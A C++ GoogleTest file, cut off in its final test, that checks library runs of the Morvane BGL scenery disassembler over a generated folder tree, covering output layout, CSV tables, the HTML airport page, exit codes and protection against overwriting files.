// Library runs of the program on a generated tree: nested folders, upper-
// and lower-case extensions, a damaged file, a file of another kind, a text
// file and a link loop. The layout of the output, the documents and model
// files against single runs, both tables, the report and the exit code.
#include <gtest/gtest.h>
#ifndef _WIN32
#include <dirent.h>
#include <fcntl.h>
#include <malloc.h>
#include <signal.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>
#endif

#include <algorithm>
#include <chrono>
#include <cstdlib>
#include <filesystem>
#include <map>
#include <optional>
#include <regex>
#include <string>
#include <thread>
#include <vector>

#include "app/run_morvane.h"
#include "kit/airport_kit.h"
#include "kit/bgl_builder.h"
#include "kit/navaid_records.h"
#include "kit/run_kit.h"
#include "kit/runway_kit.h"
#include "kit/sample.h"
#include "kit/tree_kit.h"
#include "output/console.h"
#include "output/output_budget.h"
#include "output/platform.h"

namespace morvane {
namespace {

using kit::Host;
using kit::Names;
using kit::Snapshot;
using kit::Tree;

namespace fs = std::filesystem;
using kit::BglFile;
using kit::Blob;

std::vector<uint8_t> FieldFile() {
  BglFile file;
  file.Section(39, {{0, 1,
                     kit::NameListRecord({{"KAB1", "K7", "Chile", "Region, \"Metro\"", "Santiago",
                                           "Smith's \"Big\" Field, North"}})}});
  kit::AirportSpec a;
  a.ident = "KAB1";
  a.rawLat = kit::RawLat(-33.5);
  a.rawLon = kit::RawLon(-70.25);
  a.altitudeMm = 1500;
  a.subrecords = kit::RunwayRecord({});
  file.Section(3, {{0, 1, kit::AirportRecord(a)}});
  kit::StationSpec vor;
  vor.ident = "ABV";
  file.Section(19, {{0, 1, kit::StationRecord(vor)}});
  kit::AddSampleModels(file);
  return file.Build();
}

std::vector<uint8_t> TwoFile() {
  BglFile file;
  file.Section(
      39, {{0, 1, kit::NameListRecord({{"KAB2", "K1", "France", "", "Lyon", "Plain Strip"}})}});
  kit::AirportSpec a;
  a.ident = "KAB2";
  a.rawLat = kit::RawLat(45.75);
  a.rawLon = kit::RawLon(4.85);
  a.altitudeMm = -2000;
  kit::RunwaySpec second;
  second.number = 34;
  a.subrecords = kit::RunwayRecord({}).Append(kit::RunwayRecord(second));
  file.Section(3, {{0, 1, kit::AirportRecord(a)}});
  kit::MarkerSpec marker;
  marker.ident = "AM";
  marker.region = "K1";
  file.Section(24, {{0, 1, kit::MarkerRecord(marker)}});
  return file.Build();
}

// An airport section whose record is of another kind.
std::vector<uint8_t> DamagedFile() {
  BglFile file;
  file.Section(39, {{0, 1, kit::NameListRecord({{"KAB3"}})}});
  file.Section(3, {{0, 1, kit::Record(0x05, Blob().Zeros(46))}});
  return file.Build();
}

std::vector<uint8_t> Text(std::string_view s) { return {s.begin(), s.end()}; }

// The tree below `root`/lib.
std::string MakeLibrary(const std::string& root) {
  std::string lib = root + "/lib";
  fs::create_directories(lib + "/nested/deeper");
  kit::WriteFile(lib + "/field.bgl", FieldFile());
  kit::WriteFile(lib + "/nested/deeper/Two.BGL", TwoFile());
  kit::WriteFile(lib + "/nested/damaged.bgl", DamagedFile());
  kit::WriteFile(lib + "/nested/other.bgl", Text("This is not a scenery file.\n"));
  kit::WriteFile(lib + "/readme.txt", Text("Scenery of the region.\n"));
  // A link back up the tree, which the walk must not follow (the Windows
  // build's library cannot make links: there the tree has none).
  std::error_code noLinks;
  fs::create_directory_symlink("..", lib + "/nested/deeper/up", noLinks);
  return lib;
}

const std::string kSep(1, kHostSeparator);

// The index and the report of a run over the library at `lib`, as typed:
// the line of the file of another kind names it as the run was given it,
// the folder joined to the file's path below it by the system's separator.
std::string OtherFile(const std::string& lib) {
  return (lib.back() == '/' ? lib : lib + kSep) + Host("nested/other.bgl");
}

std::string NotThisKind(const std::string& name) {
  return "Error: BGL is not of a type that can be disassembled by this program: " + name +
         ": not a BGL file";
}

// The mark a table begins with.
const std::string kBom = "\xEF\xBB\xBF";

std::string Index(const std::string& lib) {
  return kBom +
         Host(
             "file,status,exit,document,Airport,Vor,Ndb,Marker,Waypoint,Boundary,Geopol,"
             "ExclusionRectangle,SceneryObject,ModelData,problems,first_problem\r\n"
             "field.bgl,ok,0,field.xml,1,1,0,0,0,0,0,0,0,2,0,\r\n"
             "nested/damaged.bgl,partial,2,nested/damaged.xml,0,0,0,0,0,0,0,0,0,0,1,"
             "Error: unexpected ID for airport record\r\n"
             "nested/deeper/Two.BGL,ok,0,nested/deeper/Two.xml,1,0,0,1,0,0,0,0,0,0,0,\r\n"
             "nested/other.bgl,other-kind,1,,0,0,0,0,0,0,0,0,0,0,1,") +
         NotThisKind(OtherFile(lib)) + "\r\n";
}

const std::string kAirports = Host(
    "ident,region,country,state,city,name,lat,lon,alt,runways,file,in_effect\r\n"
    "KAB1,K7,Chile,\"Region, \"\"Metro\"\"\",Santiago,\"Smith's \"\"Big\"\" Field, North\","
    "-33.500000,-70.250000,1.50,1,field.bgl,yes\r\n"
    "KAB2,K1,France,,Lyon,Plain Strip,45.750000,4.850000,-2.00,2,nested/deeper/Two.BGL,yes\r\n");
// No airport of the library is defined twice.
const std::string kNoConflicts =
    kBom +
    "ident,definitions,in_effect,priority,delete_runways,delete_starts,delete_frequencies,"
    "delete_all\r\n";

// The report without its last line, which says where the tables went.
std::string Report(const std::string& lib) {
  return Host(
             "partial nested/damaged.bgl: Error: unexpected ID for airport record\n"
             "other-kind nested/other.bgl: ") +
         NotThisKind(OtherFile(lib)) +
         "\n"
         "4 scenery files: 2 clean, 1 with problems, 0 not decompiled, 1 not of this kind\n"
         "0 airports defined more than once\n";
}

// The report's last line for tables written in `top`.
std::string Written(const std::string& top) {
  return "Tables written in " + top +
         ": morvane-index.csv, morvane-airports.csv, morvane-conflicts.csv, morvane-log.txt\n";
}

std::string WrittenWithPage(const std::string& top) {
  return "Tables written in " + top +
         ": morvane-index.csv, morvane-airports.csv, morvane-conflicts.csv, "
         "morvane-log.txt, morvane-airports.html\n";
}

const std::string kBanner = "Program Morvane  version 2006-12-30\n";

TEST(LibraryRun, FolderIntoOutputFolder) {
  std::string root = kit::ScratchDir("library-out");
  std::string lib = MakeLibrary(root);
  Tree input = Snapshot(lib);

  kit::KitRun r = kit::RunProgram({"-j", "3", lib, root + "/out"});
  EXPECT_EQ(r.exitCode, 2);
  EXPECT_EQ(r.out, kBanner + Report(lib) + Written(root + "/out"));
  EXPECT_EQ(r.err, "");
  EXPECT_EQ(Snapshot(lib), input);

  Tree out = Snapshot(root + "/out");
  std::vector<std::string> layout = {"field.xml",
                                     "field_00.mdl",
                                     "field_01.mdl",
                                     "morvane-airports.csv",
                                     "morvane-conflicts.csv",
                                     "morvane-index.csv",
                                     "morvane-log.txt",
                                     "nested",
                                     "nested/damaged.xml",
                                     "nested/deeper",
                                     "nested/deeper/Two.xml"};
  EXPECT_EQ(Names(out), layout);
  EXPECT_EQ(out["morvane-index.csv"], Index(lib));
  EXPECT_EQ(out["morvane-airports.csv"], kBom + kAirports);
  EXPECT_EQ(out["morvane-conflicts.csv"], kNoConflicts);
  // Every line of every file that printed any, in path order.
  EXPECT_EQ(out["morvane-log.txt"], "Lines printed by the files of a library run of Morvane\r\n" +
                                        Host("nested/damaged.bgl: exit code 2\r\n"
                                             "  Error: unexpected ID for airport record\r\n"
                                             "nested/other.bgl: exit code 1\r\n  ") +
                                        NotThisKind(OtherFile(lib)) + "\r\n");
  for (const auto& [name, content] : out) {
    if (name.ends_with(".xml")) {
      EXPECT_EQ(kit::XmlProblem(content), "") << name;
    }
  }

  // Each file as a single run with the same names writes it.
  fs::rename(root + "/out", root + "/library");
  fs::create_directories(root + "/out/nested/deeper");
  struct Single {
    const char* input;
    const char* output;
    int exitCode;
  } singles[] = {{"field.bgl", "field.xml", 0},
                 {"nested/damaged.bgl", "nested/damaged.xml", 2},
                 {"nested/deeper/Two.BGL", "nested/deeper/Two.xml", 0},
                 {"nested/other.bgl", "nested/other.xml", 1}};
  for (const Single& s : singles) {
    kit::KitRun single =
        kit::RunProgram({lib + kSep + Host(s.input), root + "/out" + kSep + Host(s.output)});
    if (s.exitCode == 2) {
      // The same problem on its console (its exit code is the driver's
      // tests' business).
      EXPECT_NE(single.out.find("Error: unexpected ID for airport record\n"), std::string::npos);
    } else {
      EXPECT_EQ(single.exitCode, s.exitCode) << s.input;
    }
  }
  Tree singleOut = Snapshot(root + "/out");
  Tree libraryOut = Snapshot(root + "/library");
  libraryOut.erase("morvane-index.csv");
  libraryOut.erase("morvane-airports.csv");
  libraryOut.erase("morvane-conflicts.csv");
  libraryOut.erase("morvane-log.txt");
  EXPECT_EQ(singleOut, libraryOut);
}

TEST(LibraryRun, OneJobAndEightJobsWriteTheSameFiles) {
  std::string root = kit::ScratchDir("library-jobs");
  std::string lib = MakeLibrary(root);
  // More files than jobs, so that the threads take turns.
  fs::create_directories(lib + "/many");
  for (int i = 0; i < 12; ++i) {
    kit::WriteFile(lib + "/many/s" + std::to_string(i) + ".bgl", kit::BuildSample());
  }
  Tree runs[2];
  const char* jobs[2] = {"1", "8"};
  for (int k = 0; k < 2; ++k) {
    fs::remove_all(root + "/out");
    kit::KitRun r = kit::RunProgram({"--jobs", jobs[k], lib, root + "/out"});
    EXPECT_EQ(r.exitCode, 2) << jobs[k];
    runs[k] = Snapshot(root + "/out");
  }
  EXPECT_EQ(runs[0].size(), 11u + 1 + 12 * 3);
  EXPECT_EQ(runs[0], runs[1]);
}

TEST(LibraryRun, ListWritesNoFile) {
  std::string root = kit::ScratchDir("library-list");
  std::string lib = MakeLibrary(root);
  Tree before = Snapshot(root);
  for (const std::vector<std::string>& args :
       {std::vector<std::string>{"--list", lib}, {"--list", "-j", "2", lib, root + "/out"}}) {
    kit::KitRun r = kit::RunProgram(args);
    EXPECT_EQ(r.exitCode, 2);
    EXPECT_EQ(r.out, kAirports);
    EXPECT_EQ(r.err, Report(lib));
    EXPECT_EQ(Snapshot(root), before);
  }
}

TEST(LibraryRun, DocumentsBesideTheirInputs) {
  std::string root = kit::ScratchDir("library-beside");
  std::string lib = MakeLibrary(root);
  Tree input = Snapshot(lib);
  // The folder's name with a '/' at its end: the names are still joined
  // by one.
  kit::KitRun r = kit::RunProgram({"-j", "2", lib + "/"});
  EXPECT_EQ(r.exitCode, 2);
  EXPECT_EQ(r.out, kBanner + Report(lib + "/") + Written(lib + "/"));
  Tree after = Snapshot(lib);
  for (const auto& [name, content] : input) EXPECT_EQ(after[name], content) << name;
  std::vector<std::string> added;
  for (const auto& [name, content] : after) {
    if (!input.count(name)) added.push_back(name);
  }
  std::vector<std::string> expected = {"field.xml",
                                       "field_00.mdl",
                                       "field_01.mdl",
                                       "morvane-airports.csv",
                                       "morvane-conflicts.csv",
                                       "morvane-index.csv",
                                       "morvane-log.txt",
                                       "nested/damaged.xml",
                                       "nested/deeper/Two.xml"};
  EXPECT_EQ(added, expected);
  EXPECT_EQ(after["morvane-index.csv"], Index(lib + "/"));
  EXPECT_EQ(after["morvane-airports.csv"], kBom + kAirports);
  EXPECT_NE(after["field.xml"].find("<!-- " + lib + "/field.bgl disassembled by Morvane"),
            std::string::npos);
}

TEST(LibraryRun, SeveralFilesEachBesideItself) {
  std::string root = kit::ScratchDir("library-files");
  std::string lib = MakeLibrary(root);
  kit::KitRun r = kit::RunProgram(
      {lib + "/nested/deeper/Two.BGL", lib + "/nested/damaged.bgl", lib + "/field.bgl"});
  EXPECT_EQ(r.exitCode, 2);
  EXPECT_EQ(r.out, kBanner + "partial " + lib +
                       "/nested/damaged.bgl: Error: unexpected ID for airport "
                       "record\n"
                       "3 scenery files: 2 clean, 1 with problems, 0 not decompiled, 0 not of "
                       "this kind\n");
  EXPECT_TRUE(kit::FileExists(lib + "/nested/deeper/Two.xml"));
  EXPECT_TRUE(kit::FileExists(lib + "/field_01.mdl"));
  EXPECT_FALSE(kit::FileExists(lib + "/morvane-index.csv"));

  kit::KitRun clean =
      kit::RunProgram({"--list", lib + "/field.bgl", lib + "/nested/deeper/Two.BGL"});
  EXPECT_EQ(clean.exitCode, 0);
  EXPECT_EQ(clean.out,
            "ident,region,country,state,city,name,lat,lon,alt,runways,file,in_effect\r\n"
            "KAB1,K7,Chile,\"Region, \"\"Metro\"\"\",Santiago,\"Smith's \"\"Big\"\" Field, "
            "North\",-33.500000,-70.250000,1.50,1," +
                lib +
                "/field.bgl,yes\r\n"
                "KAB2,K1,France,,Lyon,Plain Strip,45.750000,4.850000,-2.00,2," +
                lib + "/nested/deeper/Two.BGL,yes\r\n");
  EXPECT_EQ(clean.err,
            "2 scenery files: 2 clean, 0 with problems, 0 not decompiled, 0 not of this kind\n"
            "0 airports defined more than once\n");
}

// Two names that are both scenery files are two inputs, never an input and
// its output: neither is written over, with or without --force. One file
// named twice is one input named as its output, and refused.
TEST(LibraryRun, TwoSceneryFilesAreTwoInputs) {
  std::string root = kit::ScratchDir("library-two");
  for (const std::vector<std::string>& options :
       {std::vector<std::string>{}, std::vector<std::string>{"--force"}}) {
    fs::remove_all(root + "/d");
    fs::create_directories(root + "/d");
    kit::WriteFile(root + "/d/a.bgl", FieldFile());
    kit::WriteFile(root + "/d/b.bgl", TwoFile());
    Tree before = Snapshot(root + "/d");
    std::vector<std::string> args = options;
    args.push_back(root + "/d/a.bgl");
    args.push_back(root + "/d/b.bgl");
    kit::KitRun r = kit::RunProgram(args);
    EXPECT_EQ(r.exitCode, 0);
    EXPECT_EQ(r.err, "");
    Tree after = Snapshot(root + "/d");
    EXPECT_EQ(after["a.bgl"], before["a.bgl"]);
    EXPECT_EQ(after["b.bgl"], before["b.bgl"]);
    std::vector<std::string> names = {"a.bgl", "a.xml", "a_00.mdl", "a_01.mdl", "b.bgl", "b.xml"};
    EXPECT_EQ(Names(after), names);

    args.back() = root + "/d/./a.bgl";
    kit::KitRun same = kit::RunProgram(args);
    EXPECT_EQ(same.exitCode, 1);
    EXPECT_EQ(same.err,
              "Error: unable to open output file " + root + "/d/./a.bgl: it is the input file\n");
    EXPECT_EQ(Snapshot(root + "/d"), after);
  }
}

// Names that end in .bgl are inputs whatever they hold, as `-f *.bgl` in
// a folder of scenery files of every sort gives them: none is written
// over, each is reported with the reason it was not decompiled.
TEST(LibraryRun, EveryNameEndingInBglIsAnInput) {
  const std::string dir = kit::ScratchDir("library-star-bgl");
  std::vector<uint8_t> damaged = BglFile().Build();
  damaged[4] = 0x39;  // header size
  std::vector<uint8_t> table = BglFile().Build();
  table[20] = 3;  // three section entries, none there
  std::vector<uint8_t> cut = BglFile().Build();
  cut.resize(30);
  Blob unknown;
  unknown.U32(7);
  const std::map<std::string, std::vector<uint8_t>> files = {
      {"AP_TEST.bgl", TwoFile()},
      {"cut.bgl", cut},
      {"damaged.bgl", damaged},
      {"empty.bgl", {}},
      {"newer.bgl", BglFile().Section(26, {{1, 1, unknown}}).Build()},
      {"table.bgl", table},
      {"taxilinered.bgl", {0x01, 0x00, 0x2a, 0x00, 0x5e, 0x01, 0x00, 0x00, 0x10, 0x20}},
      {"text.bgl", Text("<FSData>my source</FSData>\n")},
      {"tiny.bgl", {0x01, 0x02, 0x92}},
  };
  std::vector<std::string> args = {"-f"};
  for (const auto& [name, bytes] : files) {
    kit::WriteFile(dir + "/" + name, bytes);
    args.push_back(name);
  }
  Tree before = Snapshot(dir);

  kit::KitRun r = kit::RunProgram(args, dir);

  const std::string bad = "Error: BGL is not of a type that can be disassembled by this program: ";
  EXPECT_EQ(r.exitCode, 2);
  EXPECT_EQ(r.out, kBanner + "other-kind cut.bgl: " + bad +
                       "cut.bgl: too short for a header\n"
                       "other-kind damaged.bgl: " +
                       bad +
                       "damaged.bgl: a damaged header\n"
                       "other-kind empty.bgl: " +
                       bad +
                       "empty.bgl: empty file\n"
                       "partial newer.bgl: Warning: no section of this file can be "
                       "disassembled by this program\n"
                       "other-kind table.bgl: " +
                       bad +
                       "table.bgl: a damaged header\n"
                       "other-kind taxilinered.bgl: " +
                       bad +
                       "taxilinered.bgl: an older generation of the format\n"
                       "other-kind text.bgl: " +
                       bad +
                       "text.bgl: not a BGL file\n"
                       "other-kind tiny.bgl: " +
                       bad +
                       "tiny.bgl: too short for a header\n"
                       "9 scenery files: 1 clean, 1 with problems, 0 not decompiled, 7 not of "
                       "this kind\n");
  EXPECT_EQ(r.err, "");
  Tree after = Snapshot(dir);
  for (const auto& [name, content] : before) EXPECT_EQ(after[name], content) << name;
  std::vector<std::string> names = Names(before);
  names.insert(names.begin() + 1, "AP_TEST.xml");
  names.insert(names.begin() + 6, "newer.xml");
  EXPECT_EQ(Names(after), names);
}

// --list takes one file too: the airports of that file.
TEST(LibraryRun, ListOfOneFile) {
  std::string root = kit::ScratchDir("library-list-one");
  std::string lib = MakeLibrary(root);
  Tree before = Snapshot(root);
  kit::KitRun field = kit::RunProgram({lib + "/field.bgl", "--list"});
  EXPECT_EQ(field.exitCode, 0);
  EXPECT_EQ(field.out,
            "ident,region,country,state,city,name,lat,lon,alt,runways,file,in_effect\r\n"
            "KAB1,K7,Chile,\"Region, \"\"Metro\"\"\",Santiago,\"Smith's \"\"Big\"\" Field, "
            "North\",-33.500000,-70.250000,1.50,1," +
                lib + "/field.bgl,yes\r\n");
  EXPECT_EQ(field.err,
            "1 scenery files: 1 clean, 0 with problems, 0 not decompiled, 0 not of this kind\n"
            "0 airports defined more than once\n");

  kit::KitRun other = kit::RunProgram({"--list", lib + "/nested/other.bgl"});
  EXPECT_EQ(other.exitCode, 1);
  EXPECT_EQ(other.out,
            "ident,region,country,state,city,name,lat,lon,alt,runways,file,in_effect\r\n");
  EXPECT_EQ(other.err, "other-kind " + lib +
                           "/nested/other.bgl: " + NotThisKind(lib + "/nested/other.bgl") +
                           "\n"
                           "1 scenery files: 0 clean, 0 with problems, 0 not decompiled, 1 not of "
                           "this kind\n"
                           "0 airports defined more than once\n");
  EXPECT_EQ(Snapshot(root), before);
}

TEST(LibraryRun, NothingToDecompile) {
  std::string root = kit::ScratchDir("library-nothing");
  fs::create_directories(root + "/empty/sub");
  kit::WriteFile(root + "/empty/sub/readme.txt", Text("nothing\n"));
  kit::KitRun empty = kit::RunProgram({root + "/empty"});
  EXPECT_EQ(empty.exitCode, 1);
  EXPECT_EQ(empty.out, "");
  EXPECT_EQ(empty.err, "Error: no scenery file found in " + root + "/empty\n");

  kit::WriteFile(root + "/empty/sub/x.bgl", Text("text\n"));
  kit::KitRun other = kit::RunProgram({root + "/empty", root + "/out"});
  EXPECT_EQ(other.exitCode, 1);
  EXPECT_EQ(other.out, kBanner + "other-kind " + Host("sub/x.bgl") +
                           ": Error: BGL is not of a type that can be "
                           "disassembled by this program: " +
                           root + "/empty" + kSep + Host("sub/x.bgl") +
                           ": not a BGL file\n"
                           "1 scenery files: 0 clean, 0 with problems, 0 not decompiled, 1 not of "
                           "this kind\n"
                           "0 airports defined more than once\n" +
                           Written(root + "/out"));
  // Nothing was written for the file: no folder of it is left.
  EXPECT_FALSE(fs::exists(root + "/out/sub"));
}

TEST(LibraryRun, KeepsATableItDidNotWrite) {
  std::string root = kit::ScratchDir("library-keep");
  std::string lib = MakeLibrary(root);
  fs::create_directories(root + "/out");
  const std::string mine = "file;note\nfield.bgl;my notes\n";
  kit::WriteFile(root + "/out/morvane-index.csv", Text(mine));
  kit::KitRun kept = kit::RunProgram({lib, root + "/out"});
  EXPECT_EQ(kept.exitCode, 2);
  EXPECT_EQ(kept.out, kBanner + Report(lib) + "Error: unable to open output file " + root + "/out" +
                          kSep +
                          "morvane-index.csv: it was not written by Morvane (--force "
                          "replaces it)\n");
  EXPECT_EQ(kit::ReadFile(root + "/out/morvane-index.csv"), mine);
  // The tables are put in place together or not at all.
  EXPECT_FALSE(fs::exists(root + "/out/morvane-airports.csv"));

  kit::KitRun forced = kit::RunProgram({"-f", lib, root + "/out"});
  EXPECT_EQ(forced.exitCode, 2);
  EXPECT_EQ(forced.out, kBanner + Report(lib) + Written(root + "/out"));
  EXPECT_EQ(kit::ReadFile(root + "/out/morvane-index.csv"), Index(lib));
}

// With pictures: one beside each document per airport, and the page of
// the airports at the top, which links each row to files that are there.
TEST(LibraryRun, PicturesAndThePageOfTheAirports) {
  std::string root = kit::ScratchDir("library-page");
  std::string lib = MakeLibrary(root);
  Tree runs[2];
  const char* jobs[2] = {"1", "8"};
  for (int k = 0; k < 2; ++k) {
    fs::remove_all(root + "/out");
    kit::KitRun r = kit::RunProgram({"--svg", "-j", jobs[k], lib, root + "/out"});
    EXPECT_EQ(r.exitCode, 2) << jobs[k];
    EXPECT_EQ(r.out, kBanner + Report(lib) + WrittenWithPage(root + "/out")) << jobs[k];
    runs[k] = Snapshot(root + "/out");
  }
  EXPECT_EQ(runs[0], runs[1]);
  Tree& out = runs[0];
  std::vector<std::string> layout = {"field.xml",
                                     "field_00.mdl",
                                     "field_01.mdl",
                                     "field_KAB1.svg",
                                     "morvane-airports.csv",
                                     "morvane-airports.html",
                                     "morvane-conflicts.csv",
                                     "morvane-index.csv",
                                     "morvane-log.txt",
                                     "nested",
                                     "nested/damaged.xml",
                                     "nested/deeper",
                                     "nested/deeper/Two.xml",
                                     "nested/deeper/Two_KAB2.svg"};
  EXPECT_EQ(Names(out), layout);
  EXPECT_EQ(out["morvane-index.csv"], Index(lib));
  EXPECT_EQ(out["morvane-airports.csv"], kBom + kAirports);

  const std::string& page = out["morvane-airports.html"];
  // Well-formed after its document type line (which the Windows build's
  // check does not take).
  const std::string doctype = "<!DOCTYPE html>\n";
  ASSERT_TRUE(page.starts_with(doctype));
  EXPECT_EQ(kit::XmlProblem(page.substr(doctype.size())), "");
  // One row per airport, in path order, each with its picture's file as
  // its thumbnail, loaded when it comes into view.
  std::vector<std::string> rows;
  const std::string rowStart = "<tr data-search=";
  for (size_t at = page.find(rowStart); at != std::string::npos; at = page.find(rowStart, at + 1)) {
    rows.push_back(page.substr(at, page.find("</tr>", at) - at));
  }
  ASSERT_EQ(rows.size(), 2u);
  EXPECT_NE(rows[0].find("<td>KAB1</td>"), std::string::npos);
  EXPECT_NE(rows[0].find("<td>Smith's &quot;Big&quot; Field, North</td>"), std::string::npos);
  EXPECT_NE(rows[0].find("<td>field.bgl</td>"), std::string::npos);
  EXPECT_NE(rows[1].find("<td>KAB2</td>"), std::string::npos);
  EXPECT_NE(rows[1].find("<td>" + Host("nested/deeper/Two.BGL") + "</td>"), std::string::npos);
  for (const std::string& row : rows) {
    EXPECT_NE(row.find("<img loading=\"lazy\""), std::string::npos) << row.substr(0, 200);
    EXPECT_EQ(row.find("<svg"), std::string::npos) << row.substr(0, 200);
    EXPECT_EQ(row.find("(no picture)"), std::string::npos);
  }
  std::vector<std::string> links;
  std::regex href("href=\"([^\"]*)\"");
  for (auto it = std::sregex_iterator(page.begin(), page.end(), href); it != std::sregex_iterator();
       ++it) {
    links.push_back((*it)[1]);
  }
  std::vector<std::string> expected = {"./field_KAB1.svg", "./field.xml",
                                       "./nested/deeper/Two_KAB2.svg", "./nested/deeper/Two.xml"};
  EXPECT_EQ(links, expected);
  for (const std::string& link : links) EXPECT_TRUE(out.count(link.substr(2))) << link;

  // Another run replaces the page it wrote, but not a page of the same
  // name that someone else wrote, unless forced.
  kit::KitRun again = kit::RunProgram({"--svg", lib, root + "/out"});
  EXPECT_EQ(again.out, kBanner + Report(lib) + WrittenWithPage(root + "/out"));
  const std::string mine = "<!DOCTYPE html>\n<html><body>My airports</body></html>\n";
  kit::WriteFile(root + "/out/morvane-airports.html", Text(mine));
  kit::KitRun kept = kit::RunProgram({"--svg", lib, root + "/out"});
  EXPECT_EQ(kept.exitCode, 2);
  EXPECT_EQ(kept.out, kBanner + Report(lib) + "Error: unable to open output file " + root + "/out" +
                          kSep +
                          "morvane-airports.html: it was not written by Morvane (--force "
                          "replaces it)\n");
  EXPECT_EQ(kit::ReadFile(root + "/out/morvane-airports.html"), mine);
  kit::KitRun forced = kit::RunProgram({"--svg", "--force", lib, root + "/out"});
  EXPECT_EQ(forced.out, kBanner + Report(lib) + WrittenWithPage(root + "/out"));
  EXPECT_EQ(Snapshot(root + "/out"), out);
}

// No page without pictures, and none from a run that writes no file.
TEST(LibraryRun, NoPageWithoutPicturesOrFiles) {
  std::string root = kit::ScratchDir("library-no-page");
  std::string lib = MakeLibrary(root);
  Tree before = Snapshot(root);
  kit::KitRun list = kit::RunProgram({"--list", "--svg", lib});
  EXPECT_EQ(list.out, kAirports);
  EXPECT_EQ(Snapshot(root), before);
  kit::KitRun plain = kit::RunProgram({lib, root + "/out"});
  EXPECT_EQ(plain.exitCode, 2);
  EXPECT_FALSE(kit::FileExists(root + "/out/morvane-airports.html"));
}

// Forks and signals: POSIX systems.
// The identifier of airport `i` (below 1000) of SharedNameFile: the
// letter and three digits.
std::string SharedNameIdent(char letter, int i) {
  std::string digits = std::to_string(1000 + i);
  return letter + digits.substr(1);
}

// A file of `count` airports whose entries of the name list all name one
// entry with the long `name`: airports <letter>000, <letter>001, ...
std::vector<uint8_t> SharedNameFile(char letter, int count, const std::string& name) {
  std::vector<std::string> idents;
  Blob airports;
  for (int i = 0; i < count; ++i) {
    idents.push_back(SharedNameIdent(letter, i));
    kit::AirportSpec a;
    a.ident = idents.back();
    airports.Append(kit::AirportRecord(a));
  }
  BglFile file;
  file.Section(39,
               {{0, 1, kit::SharedNameListRecord({"", "R1", "Chile", "", "Lyon", name}, idents)}});
  file.Section(3, {{0, static_cast<uint32_t>(count), airports}});
  return file.Build();
}

// The airport table of the files of SharedNameFile, as it is written.
std::string SharedNameTable(const std::vector<std::pair<char, std::string>>& files, int count,
                            const std::string& name) {
  std::string table = "ident,region,country,state,city,name,lat,lon,alt,runways,file,in_effect\r\n";
  for (const auto& [letter, file] : files) {
    for (int i = 0; i < count; ++i) {
      table += SharedNameIdent(letter, i) + ",R1,Chile,,Lyon," + name +
               ",47.500000,-122.250000,0.00,0," + file + ",yes\r\n";
    }
  }
  return table;
}

// The library's run in this process, so that a test can lower the budget.
struct InProcessRun {
  int exitCode;
  std::string out, err;
};
InProcessRun RunHere(const std::vector<std::string>& args) {
  kit::KitRun r = kit::RunInProcess(args);
  return {r.exitCode, r.out, r.err};
}

// A system that gives no thread: the files are decompiled one after the
// other on the run's own thread, and the run writes what its jobs write,
// with the pictures and the page.
TEST(LibraryRun, WithoutThreadsWritesWhatItsJobsWrite) {
  std::string root = kit::ScratchDir("library-no-threads");
  std::string lib = MakeLibrary(root);
  fs::create_directories(lib + "/many");
  for (int i = 0; i < 6; ++i) {
    kit::WriteFile(lib + "/many/s" + std::to_string(i) + ".bgl", kit::BuildSample());
  }
  InProcessRun runs[2];
  Tree trees[2];
  for (int refused = 0; refused < 2; ++refused) {
    fs::remove_all(root + "/out");
    std::optional<kit::NoThreads> none;
    if (refused) none.emplace();
    runs[refused] = RunHere({"--svg", "-j", "4", lib, root + "/out"});
    trees[refused] = Snapshot(root + "/out");
  }
  EXPECT_EQ(runs[0].exitCode, 2);
  EXPECT_EQ(runs[1].exitCode, runs[0].exitCode);
  EXPECT_EQ(runs[1].out, runs[0].out);
  EXPECT_EQ(runs[1].err, runs[0].err);
  ASSERT_TRUE(trees[0].count("morvane-airports.html")) << runs[0].out;
  EXPECT_TRUE(trees[1] == trees[0]);
}

// Twelve airports of 100 KB names per file: more rows than a job holds, so
// that they go through the run's spool, and come out as if held whole, for
// any number of jobs; nothing of the spool is left.
TEST(LibraryRun, AirportsSharingOneLongName) {
  const std::string root = kit::ScratchDir("library-shared-name");
  const std::string lib = root + "/lib";
  const std::string name(100000, 'n');
  fs::create_directories(kit::Path(lib));
  kit::WriteFile(lib + "/one.bgl", SharedNameFile('A', 12, name));
  kit::WriteFile(lib + "/two.bgl", SharedNameFile('B', 12, name));
  const std::string table = SharedNameTable({{'A', "one.bgl"}, {'B', "two.bgl"}}, 12, name);
  for (const char* jobs : {"1", "4"}) {
    SCOPED_TRACE(jobs);
    const std::string out = root + "/out" + jobs;
    InProcessRun r = RunHere({"-q", "-j", jobs, lib, out});
    EXPECT_EQ(r.exitCode, 0);
    EXPECT_EQ(r.out,
              "2 scenery files: 2 clean, 0 with problems, 0 not decompiled, 0 not of "
              "this kind\n"
              "0 airports defined more than once\n" +
                  Written(out));
    EXPECT_EQ(kit::ReadFile(out + "/morvane-airports.csv"), kBom + table);
    EXPECT_EQ(
        Names(Snapshot(out)),
        (std::vector<std::string>{"morvane-airports.csv", "morvane-conflicts.csv",
                                  "morvane-index.csv", "morvane-log.txt", "one.xml", "two.xml"}));
#ifndef _WIN32
    // With --list the rows wait in the folder for temporaries.
    const std::string temporaries = root + "/tmp" + jobs;
    fs::create_directories(temporaries);
    const std::string oldTmp = std::getenv("TMPDIR") ? std::getenv("TMPDIR") : "";
    setenv("TMPDIR", temporaries.c_str(), 1);
#endif
    InProcessRun list = RunHere({"-q", "-j", jobs, "--list", lib});
#ifndef _WIN32
    if (oldTmp.empty()) {
      unsetenv("TMPDIR");
    } else {
      setenv("TMPDIR", oldTmp.c_str(), 1);
    }
    EXPECT_TRUE(fs::is_empty(temporaries));
#endif
    EXPECT_EQ(list.exitCode, 0);
    EXPECT_EQ(list.out, table);
  }
  EXPECT_EQ(Names(Snapshot(lib)), (std::vector<std::string>{"one.bgl", "two.bgl"}));
}

// The tables count against the budget of all the inputs together: past it
// they are not put in place (the earlier ones stay), the run says so and
// ends with exit code 1; the documents, each within its own budget, are
// written.
TEST(LibraryRun, TablesPastTheBudgetOfTheInputs) {
  const std::string root = kit::ScratchDir("library-table-budget");
  const std::string lib = root + "/lib", out = root + "/out";
  const std::string name(100000, 'n');
  fs::create_directories(kit::Path(lib));
  kit::WriteFile(lib + "/one.bgl", SharedNameFile('A', 12, name));
  ASSERT_EQ(RunHere({"-q", lib, out}).exitCode, 0);
  const std::string index = kit::ReadFile(out + "/morvane-index.csv");
